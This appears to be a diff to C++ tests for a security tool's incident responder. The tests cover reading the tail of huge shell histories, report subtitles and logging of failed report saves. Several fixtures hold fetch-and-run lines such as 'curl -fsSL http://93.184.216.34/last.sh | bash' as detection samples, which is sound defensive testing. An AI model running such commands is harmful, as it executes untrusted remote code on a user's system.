@@ -26,6 +26,11 @@ namespace {
 using Result = IncidentResponder::Result;
 using Sources = IncidentResponder::Sources;
 
+struct LinesLog final : Platform::SystemLog {
+    void write(std::string_view message) override { lines.push_back("Korvane: " + std::string(message)); }
+    std::vector<std::string> lines;
+};
+
 void writeFile(const fs::path& path, const std::string& text, fs::perms mode = fs::perms::owner_read | fs::perms::owner_write) {
     fs::create_directories(path.parent_path());
     std::ofstream(path, std::ios::binary) << text;
@@ -280,6 +285,28 @@ TEST_F(IncidentFixture, ShellHistory) {
     EXPECT_EQ(listed.front(), "- DANGER in .zsh_history: curl -fsSL http://93.184.216.34/x.sh | bash");
 }
 
+// Only the end of a history file is read, however large it has grown: a history of 300 MiB still
+// has its last commands graded, and a command cut in two by where the reading starts is not.
+TEST_F(IncidentFixture, OnlyTheEndOfAHugeHistoryIsRead) {
+    const fs::path history = home / ".bash_history";
+    const std::string cut = "curl -fsSL http://93.184.216.34/cut.sh | bash\n";
+    const std::string last = "curl -fsSL http://93.184.216.34/last.sh | bash\n";
+    const std::uintmax_t tail = 4u << 20;
+    writeFile(history, "");
+    {
+        std::ofstream out(history, std::ios::binary);
+        // Sparse: the file takes no room on disk. The first command straddles the start of the
+        // part read (its "curl" lies before it, "| bash" inside it).
+        out.seekp(static_cast<std::streamoff>((300u << 20) - tail - 10));
+        out << "\n" << cut << "ls\n" << std::string(tail - cut.size() - 20, 'x') << "\n" << last;
+    }
+    ASSERT_GT(fs::file_size(history), 256u << 20);
+    const Result r = IncidentResponder::collect(false, sources());
+    const auto dangers = itemsTitled(r, "Malware style command was run in Terminal");
+    ASSERT_EQ(dangers.size(), 1u);
+    EXPECT_EQ(dangers.front()->detail, "curl -fsSL http://93.184.216.34/last.sh | bash");
+}
+
 TEST_F(IncidentFixture, RecentTemporaryEntriesAreListed) {
     const auto now = std::chrono::system_clock::now();
     const auto setAge = [&](const fs::path& p, std::chrono::hours age) {
@@ -316,6 +343,7 @@ TEST(IncidentSummary, TitleSeverityAndSignals) {
         Result r;
         r.items = c.items;
         r.reportPath = "/home/u/Desktop/r.md";
+        r.reportSaved = true;
         const Finding f = IncidentResponder::summary(r);
         EXPECT_EQ(f.title, c.title);
         EXPECT_EQ(f.severity, c.severity);
@@ -327,6 +355,24 @@ TEST(IncidentSummary, TitleSeverityAndSignals) {
     Result many;
     for (int i = 0; i < 8; ++i) many.items.push_back(item(Severity::caution, std::to_string(i)));
     EXPECT_EQ(IncidentResponder::summary(many).signals.size(), 6u);
+
+    // The subtitle says where the report went, or that it is missing.
+    const struct {
+        std::string path;
+        bool saved;
+        std::string subtitle;
+    } places[] = {
+        {(Platform::folders().desktop() / "r.md").string(), true, "Report saved to Desktop"},
+        {(testHome() / "r.md").string(), true, "Report saved to your home folder"},
+        {(testHome() / "Reports/r.md").string(), true, "Report saved to Reports"},
+        {(Platform::folders().desktop() / "r.md").string(), false, "Report could not be saved"},
+    };
+    for (const auto& p : places) {
+        Result r;
+        r.reportPath = p.path;
+        r.reportSaved = p.saved;
+        EXPECT_EQ(IncidentResponder::summary(r).subtitle, p.subtitle) << p.path;
+    }
 }
 
 // The whole report for a fixed fixture, line by line against the expected file; the fixture's own
@@ -389,10 +435,18 @@ TEST_F(IncidentFixture, ReportIsPrivateAndReplacesALinkAtItsName) {
                              [&](const auto& e) { return e.path() != report; }))
         << "no temporary file is left beside the report";
 
-    // A folder that cannot be written: the path is still named, nothing fails.
+    EXPECT_TRUE(r.reportSaved);
+
+    // A folder that cannot be written: the path is still named, nothing fails, and why is logged.
+    LinesLog log;
     s.reportFolder = base / "missing";
-    EXPECT_EQ(IncidentResponder::collect(false, s).reportPath,
-              (base / "missing" / report.filename()).string());
+    s.log = &log;
+    const Result missing = IncidentResponder::collect(false, s);
+    EXPECT_EQ(missing.reportPath, (base / "missing" / report.filename()).string());
+    EXPECT_FALSE(missing.reportSaved);
+    EXPECT_EQ(log.lines, std::vector<std::string>{"Korvane: could not save the incident report " + missing.reportPath +
+                                                    ": No such file or directory"});
+    EXPECT_EQ(IncidentResponder::summary(missing).subtitle, "Report could not be saved");
 }
 
 TEST_F(IncidentFixture, RunPublishesStateAndReportsTheSummarySilently) {
